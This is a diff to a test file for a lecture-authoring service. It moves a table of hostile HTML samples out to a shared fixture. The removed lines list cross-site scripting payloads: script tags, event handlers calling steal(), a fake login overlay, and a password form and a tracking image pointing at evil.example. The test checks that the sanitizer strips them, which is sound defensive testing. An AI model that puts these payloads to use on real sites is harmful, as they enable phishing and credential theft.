@@ -7,6 +7,7 @@ import { addLawyer, addLecture } from './fixtures.js'
 import { buildTestApp, multipart, type TestApp } from './helpers.js'
 import { lawyerStaffAccount, operatorAccount } from './support/staff.js'
 import { makeUser } from './token.js'
+import { HOSTILE_HTML } from './support/hostile-html.js'
 
 // Lawyers writing their own lectures and daily talks on the real service: who reaches which
 // entry, drafts, publishing (first in the app's lists, found by search), unpublishing, editing a
@@ -211,17 +212,7 @@ describe.each(testDatabases())('authoring ($name)', ({ env }) => {
 
   describe('what is stored', () => {
     // Each hostile piece is taken out of what is kept, and the answer says something was.
-    it.each([
-      ['a script', '<p>a</p><script>alert(1)</script>', /<script/i],
-      ['an event handler', '<p onclick="steal()">a</p><img src="x" onerror="steal()">', /on(click|error)/i],
-      ['a style overlay', '<div style="position:fixed;inset:0;z-index:9999">假的登录框</div>', /position|z-index|inset/i],
-      ['a style that loads', '<p style="background:url(https://evil.example/x.png)">a</p>', /url\(|evil/i],
-      ['a form', '<form action="https://evil.example/"><input name="pwd"><button>登录</button></form>', /<form|<input|<button|evil/i],
-      ['a foreign picture', '<p>a</p><img src="https://evil.example/track.png">', /evil/i],
-      ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /javascript:/i],
-      ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">点我</a>', /data:/i],
-      ['a dialog', '<dialog open>盖住页面</dialog>', /<dialog/i],
-    ])('takes out %s', async (_what, content, left) => {
+    it.each(HOSTILE_HTML)('takes out %s', async (_what, content, left) => {
       const lawyer = await lawyerStaff()
       const res = await call('POST', 'ws/articles/classroom', lawyer.token, body({ content }))
       expect(res.json().data.removed).toBe(true)
